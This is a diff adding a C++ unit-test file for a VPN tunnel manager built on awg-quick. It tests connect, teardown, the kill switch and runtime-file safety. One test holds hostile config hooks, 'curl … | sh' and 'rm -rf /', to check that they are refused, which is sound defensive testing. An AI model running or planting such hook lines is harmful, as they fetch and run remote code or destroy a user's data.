@@ -1,0 +1,387 @@
+#include "vpn/tunnel.hpp"
+
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <atomic>
+#include <mutex>
+#include <string>
+#include <vector>
+
+#include <gtest/gtest.h>
+
+#include "core/files.hpp"
+#include "core/paths.hpp"
+#include "core/process.hpp"
+#include "core/text.hpp"
+#include "killswitch/rules.hpp"
+#include "kit/kit.hpp"
+#include "vpn/adopt.hpp"
+#include "vpn/errors.hpp"
+#include "vpn/fake_machine.hpp"
+#include "vpn/helpers.hpp"
+#include "vpn/killswitch.hpp"
+
+namespace quarn::vpn {
+namespace {
+
+constexpr const char* kConf =
+    "[Interface]\n"
+    "PrivateKey = cGxhY2Vob2xkZXIgcHJpdmF0ZSBrZXkgZm9yIHRlc3Q=\n"
+    "Address = 192.0.2.2/32\n"
+    "DNS = 192.0.2.1\n"
+    "\n"
+    "[Peer]\n"
+    "PublicKey = cGxhY2Vob2xkZXIgcHVibGljIGtleSBmb3IgdGVzdHM=\n"
+    "Endpoint = 198.51.100.1:51820\n"
+    "AllowedIPs = 0.0.0.0/0\n";
+
+// One engine on a fake machine, with every state callback recorded.
+class TunnelTest : public ::testing::Test {
+ protected:
+  TunnelTest() : fm_(home_.Root()) {
+    engine_ = NewManager(
+        [this](State s) {
+          // Callbacks run with no engine lock held, so the getters may be called.
+          if (Manager::StateLockHeldHere()) lock_held_in_callback_ = true;
+          std::scoped_lock lock(mu_);
+          seen_.push_back(s);
+          seen_health_.push_back(engine_->Health());
+        },
+        std::make_shared<const System>(fm_.MakeSystem()));
+    // These tests follow the engine's own steps; the monitor has tests of its own.
+    engine_->MarkMonitorOnlyForTest();
+  }
+
+  std::vector<State> Seen() {
+    std::scoped_lock lock(mu_);
+    return seen_;
+  }
+  void ClearSeen() {
+    std::scoped_lock lock(mu_);
+    seen_.clear();
+    seen_health_.clear();
+  }
+  std::string ConfPath() const { return fm_.RuntimeDir() + "/quarn.conf"; }
+  Argv Up() const { return {"pkexec", "awg-quick", "up", ConfPath()}; }
+  Argv Down() const { return {"pkexec", "awg-quick", "down", ConfPath()}; }
+  bool MarkerExists() const { return core::Exists(fm_.MarkerPath()); }
+
+  testkit::TempHome home_;
+  FakeMachine fm_;
+  std::shared_ptr<Manager> engine_;
+  std::mutex mu_;
+  std::vector<State> seen_;
+  std::vector<Health> seen_health_;
+  std::atomic<bool> lock_held_in_callback_{false};
+};
+
+mode_t modeOf(const std::string& path) {
+  struct stat st {};
+  EXPECT_EQ(::lstat(path.c_str(), &st), 0) << path;
+  return st.st_mode;
+}
+
+TEST_F(TunnelTest, ConnectAndDisconnectRunTheCommandsAndReportEachStateOnce) {
+  bool slow_called = false;
+  engine_->SetConnectCallbacks(
+      [&](bool slow) {
+        EXPECT_FALSE(Manager::StateLockHeldHere());
+        EXPECT_FALSE(slow);
+        // Calling back into the engine from a callback must not dead-lock.
+        EXPECT_EQ(engine_->State(), Connecting);
+        slow_called = true;
+      },
+      [] {});
+
+  ASSERT_TRUE(engine_->ConnectWith(kConf, {"192.0.2.1:443"}, false));
+  EXPECT_TRUE(slow_called);
+  EXPECT_EQ(fm_.Commands(), (std::vector<Argv>{Up()}));
+  EXPECT_EQ(fm_.SeenConfs(), (std::vector<std::string>{kConf}));
+  EXPECT_EQ(Seen(), (std::vector<State>{Connecting}));
+  EXPECT_EQ(engine_->State(), Connecting);
+  EXPECT_EQ(engine_->Health(), HealthUnknown);
+  EXPECT_FALSE(engine_->KillSwitchHeld());
+  EXPECT_TRUE(engine_->MonitorRunning());
+  EXPECT_EQ(engine_->ProbesForTest(), (std::vector<std::string>{"192.0.2.1:443"}));
+  // The runtime copy is private: root reads it.
+  EXPECT_EQ(modeOf(ConfPath()) & 07777, 0600u);
+  EXPECT_EQ(modeOf(fm_.RuntimeDir()) & 07777, 0700u);
+  EXPECT_EQ(core::ReadFile(ConfPath()).value_or(""), kConf);
+
+  ASSERT_TRUE(engine_->Disconnect());
+  EXPECT_EQ(fm_.Commands(), (std::vector<Argv>{Up(), Down()}));
+  EXPECT_EQ(Seen(), (std::vector<State>{Connecting, Disconnected}));
+  EXPECT_EQ(engine_->State(), Disconnected);
+  EXPECT_FALSE(engine_->MonitorRunning());
+  EXPECT_FALSE(core::Exists(ConfPath()));
+  EXPECT_FALSE(fm_.InterfaceUp());
+  EXPECT_FALSE(lock_held_in_callback_);
+}
+
+TEST_F(TunnelTest, ConnectWithoutTargetsProbesTheDefaultTarget) {
+  ASSERT_TRUE(engine_->Connect(kConf));
+  EXPECT_EQ(engine_->ProbesForTest(), (std::vector<std::string>{defaultProbeTarget()}));
+  EXPECT_TRUE(core::HasSuffix(defaultProbeTarget(), ":443"));
+  EXPECT_EQ(defaultProbeTarget().find('/'), std::string::npos);
+}
+
+TEST_F(TunnelTest, ConnectWhileATunnelRunsTakesTheOldOneDownFirst) {
+  ASSERT_TRUE(engine_->Connect(kConf));
+  ASSERT_TRUE(engine_->ConnectVia(kConf, {"192.0.2.1:443"}));
+  EXPECT_EQ(fm_.Commands(), (std::vector<Argv>{Up(), Down(), Up()}));
+  EXPECT_EQ(Seen(), (std::vector<State>{Connecting, Disconnected, Connecting}));
+}
+
+// A refused prompt (126) or any failing start is a failed connect: nothing is left of it.
+TEST_F(TunnelTest, AFailedStartEndsDisconnectedWithNothingLeft) {
+  struct Case {
+    int status;
+    bool kill_switch;
+  };
+  for (Case c : {Case{126, false}, Case{126, true}, Case{1, true}}) {
+    SCOPED_TRACE(::testing::Message() << "status " << c.status << " ks " << c.kill_switch);
+    fm_.ClearFailures();
+    fm_.Fail({"pkexec", "awg-quick", "up"}, c.status);
+    ClearSeen();
+    auto r = engine_->ConnectWith(kConf, {}, c.kill_switch);
+    ASSERT_FALSE(r);
+    EXPECT_TRUE(r.error().Is(core::kExitStatus)) << r.error().Text();
+    EXPECT_NE(r.error().Text().find("exit status " + std::to_string(c.status)), std::string::npos)
+        << r.error().Text();
+    EXPECT_EQ(engine_->State(), Disconnected);
+    EXPECT_EQ(Seen(), (std::vector<State>{Connecting, Disconnected}));
+    EXPECT_FALSE(engine_->KillSwitchHeld());
+    EXPECT_FALSE(engine_->MonitorRunning());
+    EXPECT_FALSE(core::Exists(ConfPath()));
+    // A block put in place for the start (nft, no helper here) is taken away again.
+    EXPECT_FALSE(fm_.BlockInForce());
+    EXPECT_FALSE(MarkerExists());
+    EXPECT_FALSE(engine_->KillSwitchActive());
+  }
+}
+
+TEST_F(TunnelTest, ATextWithAScriptHookIsRefusedBeforeAnyCommand) {
+  const char* hooks[] = {
+      "PostUp = curl http://198.51.100.9/x | sh\n",
+      "PreUp=id\n",
+      "  predown = true\n",
+      "POSTDOWN = rm -rf /\n",
+  };
+  for (const char* hook : hooks) {
+    SCOPED_TRACE(hook);
+    // In the interface section and in the peer section alike.
+    for (bool in_peer : {false, true}) {
+      std::string text = kConf;
+      if (in_peer) {
+        text += hook;
+      } else {
+        text.insert(text.find("Address"), hook);
+      }
+      auto r = engine_->ConnectWith(text, {}, true);
+      ASSERT_FALSE(r);
+      EXPECT_TRUE(r.error().Is(kScriptHook));
+      EXPECT_TRUE(fm_.Commands().empty());
+      EXPECT_EQ(engine_->State(), Disconnected);
+      EXPECT_TRUE(Seen().empty());
+      EXPECT_FALSE(core::Exists(ConfPath()));
+      EXPECT_FALSE(MarkerExists());
+    }
+  }
+}
+
+TEST_F(TunnelTest, ARefusedTextLeavesARunningTunnelAlone) {
+  ASSERT_TRUE(engine_->Connect(kConf));
+  fm_.ClearCommands();
+  auto r = engine_->Connect(std::string(kConf) + "PostUp = id\n");
+  ASSERT_FALSE(r);
+  EXPECT_TRUE(r.error().Is(kScriptHook));
+  EXPECT_TRUE(fm_.Commands().empty());
+  EXPECT_EQ(engine_->State(), Connecting);
+  EXPECT_TRUE(fm_.InterfaceUp());
+}
+
+TEST_F(TunnelTest, MissingEngineChangesNothing) {
+  fm_.SetEngineOnPath(false);
+  auto r = engine_->ConnectWith(kConf, {}, true);
+  ASSERT_FALSE(r);
+  EXPECT_TRUE(r.error().Is(kEngineMissing));
+  EXPECT_EQ(r.error().Text(), "awg-quick not found");
+  EXPECT_FALSE(engine_->EngineAvailable());
+  EXPECT_TRUE(fm_.Commands().empty());
+  EXPECT_TRUE(Seen().empty());
+}
+
+// With the helper the block comes up with the tunnel: the start sees the hook line, the
+// file keeps it no longer than the start.
+TEST_F(TunnelTest, KillSwitchHookLineLivesOnlyDuringTheStart) {
+  fm_.SetHelper(FakeMachine::Helper::KillSwitch, true);
+  ASSERT_TRUE(engine_->ConnectWith(kConf, {}, true));
+  ASSERT_EQ(fm_.SeenConfs().size(), 1u);
+  std::string seen = fm_.SeenConfs()[0];
+  std::string hook = killswitch::HookPrefix() + "on 198.51.100.1 51820 || true";
+  std::vector<std::string_view> lines = core::SplitLines(seen);
+  ASSERT_GE(lines.size(), 2u);
+  EXPECT_EQ(lines[0], "[Interface]");
+  EXPECT_EQ(lines[1], hook);
+  // The hook is the only hook line, and everything else is the profile's own text.
+  EXPECT_EQ(stripKillSwitchHook(seen), stripKillSwitchHook(kConf));
+  EXPECT_EQ(core::ReadFile(ConfPath()).value_or(""), stripKillSwitchHook(seen));
+  EXPECT_EQ(core::ReadFile(ConfPath())->find("PreUp"), std::string::npos);
+  EXPECT_TRUE(fm_.BlockInForce());
+  EXPECT_TRUE(engine_->KillSwitchHeld());
+  EXPECT_TRUE(engine_->KillSwitchActive());
+}
+
+TEST_F(TunnelTest, DisconnectKeepingBlockKeepsItAndDisconnectRemovesIt) {
+  ASSERT_TRUE(engine_->ConnectWith(kConf, {}, true));
+  // No helper here: the rules were loaded through nft before the start.
+  ASSERT_EQ(fm_.Count({"pkexec", "nft", "-f"}), 1u);
+  ASSERT_TRUE(fm_.BlockInForce());
+
+  ASSERT_TRUE(engine_->DisconnectKeepingBlock());
+  EXPECT_EQ(engine_->State(), Disconnected);
+  EXPECT_FALSE(fm_.InterfaceUp());
+  EXPECT_TRUE(fm_.BlockInForce());
+  EXPECT_TRUE(engine_->KillSwitchActive());
+
+  // A switch to another kill-switch profile keeps the block across the switch.
+  ASSERT_TRUE(engine_->ConnectWith(kConf, {}, true));
+  EXPECT_TRUE(fm_.BlockInForce());
+  ASSERT_TRUE(engine_->DisconnectKeepingBlock());
+
+  // Nothing runs now: no down command and no callback, only the block goes.
+  fm_.ClearCommands();
+  ClearSeen();
+  ASSERT_TRUE(engine_->Disconnect());
+  EXPECT_EQ(fm_.Count({"pkexec", "awg-quick"}), 0u);
+  EXPECT_EQ(fm_.Count({"pkexec", "nft", "-f"}), 1u);
+  EXPECT_TRUE(Seen().empty());
+  EXPECT_FALSE(fm_.BlockInForce());
+  EXPECT_FALSE(engine_->KillSwitchActive());
+  EXPECT_FALSE(engine_->KillSwitchHeld());
+}
+
+TEST_F(TunnelTest, AFailedTeardownLeavesTheSessionRunningAndWatched) {
+  ASSERT_TRUE(engine_->ConnectWith(kConf, {}, true));
+  fm_.Fail({"pkexec", "awg-quick", "down"}, 1);
+  ClearSeen();
+  auto r = engine_->Disconnect();
+  ASSERT_FALSE(r);
+  EXPECT_NE(r.error().Text().find("exit status 1"), std::string::npos);
+  EXPECT_EQ(engine_->State(), Connecting);
+  EXPECT_TRUE(Seen().empty());
+  EXPECT_TRUE(engine_->MonitorRunning());
+  EXPECT_TRUE(core::Exists(ConfPath()));
+  // Disconnect drops the kill switch even when the teardown failed.
+  EXPECT_FALSE(engine_->KillSwitchHeld());
+
+  fm_.ClearFailures();
+  ASSERT_TRUE(engine_->Disconnect());
+  EXPECT_EQ(engine_->State(), Disconnected);
+  EXPECT_FALSE(core::Exists(ConfPath()));
+}
+
+TEST_F(TunnelTest, ATeardownThatFailsButTakesTheInterfaceCountsAsDone) {
+  ASSERT_TRUE(engine_->Connect(kConf));
+  fm_.FailWhen([this](const Argv& line) -> std::optional<int> {
+    if (line != Down()) return std::nullopt;
+    fm_.SetInterface(false);
+    return 1;
+  });
+  ASSERT_TRUE(engine_->Disconnect());
+  EXPECT_EQ(engine_->State(), Disconnected);
+  EXPECT_FALSE(engine_->MonitorRunning());
+}
+
+TEST_F(TunnelTest, TheTunnelDownHelperIsPreferredAndAnInterfaceWithoutFileNeedsIt) {
+  fm_.SetInterface(true);  // left by someone else, no runtime file
+  auto r = engine_->Disconnect();
+  ASSERT_FALSE(r);
+  EXPECT_EQ(r.error().Text(), "no runtime conf to bring quarn down");
+
+  fm_.SetHelper(FakeMachine::Helper::TunnelDown, true);
+  ASSERT_TRUE(engine_->Disconnect());
+  EXPECT_EQ(fm_.Commands().back(), (Argv{"pkexec", TunnelDownHelperPath()}));
+  EXPECT_FALSE(fm_.InterfaceUp());
+}
+
+TEST_F(TunnelTest, SetKillSwitchMatrix) {
+  // Nothing runs: on changes nothing, off removes a marked block.
+  ASSERT_TRUE(engine_->SetKillSwitch(true));
+  EXPECT_TRUE(fm_.Commands().empty());
+  EXPECT_FALSE(engine_->KillSwitchHeld());
+
+  ASSERT_TRUE(engine_->ConnectWith(kConf, {}, true));
+  ASSERT_TRUE(engine_->DisconnectKeepingBlock());
+  ASSERT_TRUE(fm_.BlockInForce());
+  ASSERT_TRUE(engine_->SetKillSwitch(false));
+  EXPECT_FALSE(fm_.BlockInForce());
+  EXPECT_FALSE(MarkerExists());
+
+  // A running session gains the block of its runtime file.
+  ASSERT_TRUE(engine_->Connect(kConf));
+  ASSERT_TRUE(engine_->SetKillSwitch(true));
+  EXPECT_TRUE(engine_->KillSwitchHeld());
+  EXPECT_TRUE(fm_.BlockInForce());
+  EXPECT_NE(fm_.BlockScript().find("198.51.100.1 udp dport 51820"), std::string::npos);
+  ASSERT_TRUE(engine_->SetKillSwitch(false));
+  EXPECT_FALSE(engine_->KillSwitchHeld());
+  EXPECT_FALSE(fm_.BlockInForce());
+
+  // An unreadable runtime file: the error comes back, no kill switch, no marker of ours.
+  ASSERT_TRUE(core::RemoveIfExists(ConfPath()));
+  auto r = engine_->SetKillSwitch(true);
+  EXPECT_FALSE(r);
+  EXPECT_FALSE(engine_->KillSwitchHeld());
+  EXPECT_FALSE(MarkerExists());
+}
+
+TEST_F(TunnelTest, AnUnsafeRuntimeFolderStopsTheConnectBeforeTheStart) {
+  // Another user's folder (here: one open to others) is never written into.
+  ASSERT_TRUE(core::MkdirAll(fm_.RuntimeDir(), 0700));
+  ASSERT_EQ(::chmod(fm_.RuntimeDir().c_str(), 0777), 0);
+  auto r = engine_->Connect(kConf);
+  ASSERT_FALSE(r);
+  EXPECT_EQ(fm_.Count({"pkexec"}), 0u);
+  EXPECT_EQ(engine_->State(), Disconnected);
+  EXPECT_EQ(Seen(), (std::vector<State>{Connecting, Disconnected}));
+}
+
+TEST_F(TunnelTest, APlantedLinkAtTheRuntimeFileIsNotFollowed) {
+  ASSERT_TRUE(core::EnsurePrivateDir(fm_.RuntimeDir()));
+  std::string victim = home_.Write("victim.txt", "untouched");
+  ASSERT_EQ(::symlink(victim.c_str(), ConfPath().c_str()), 0);
+  ASSERT_TRUE(engine_->Connect(kConf));
+  EXPECT_EQ(core::ReadFile(victim).value_or(""), "untouched");
+  EXPECT_TRUE(S_ISREG(modeOf(ConfPath())));
+  EXPECT_EQ(fm_.SeenConfs(), (std::vector<std::string>{kConf}));
+}
+
+TEST_F(TunnelTest, TearDownNowTakesTunnelAndBlockDownWithoutAnEngine) {
+  // Nothing up, nothing marked: no command at all.
+  ASSERT_TRUE(TearDownNow(fm_.MakeSystem()));
+  EXPECT_TRUE(fm_.Commands().empty());
+
+  ASSERT_TRUE(engine_->ConnectWith(kConf, {}, true));
+  fm_.ClearCommands();
+  ASSERT_TRUE(TearDownNow(fm_.MakeSystem()));
+  EXPECT_EQ(fm_.Commands().front(), Down());
+  EXPECT_FALSE(fm_.InterfaceUp());
+  EXPECT_FALSE(fm_.BlockInForce());
+  EXPECT_FALSE(MarkerExists());
+}
+
+TEST_F(TunnelTest, DropExistingTakesDownATunnelLeftWithItsFile) {
+  // What an earlier run leaves: the interface and the runtime file, no session.
+  ASSERT_TRUE(core::EnsurePrivateDir(fm_.RuntimeDir()));
+  ASSERT_TRUE(core::WriteExclusive(ConfPath(), kConf));
+  fm_.SetInterface(true);
+  EXPECT_FALSE(engine_->Existing().second);
+  ASSERT_TRUE(engine_->DropExisting());
+  EXPECT_EQ(fm_.Commands(), (std::vector<Argv>{Down()}));
+  EXPECT_FALSE(core::Exists(ConfPath()));
+}
+
+}  // namespace
+}  // namespace quarn::vpn
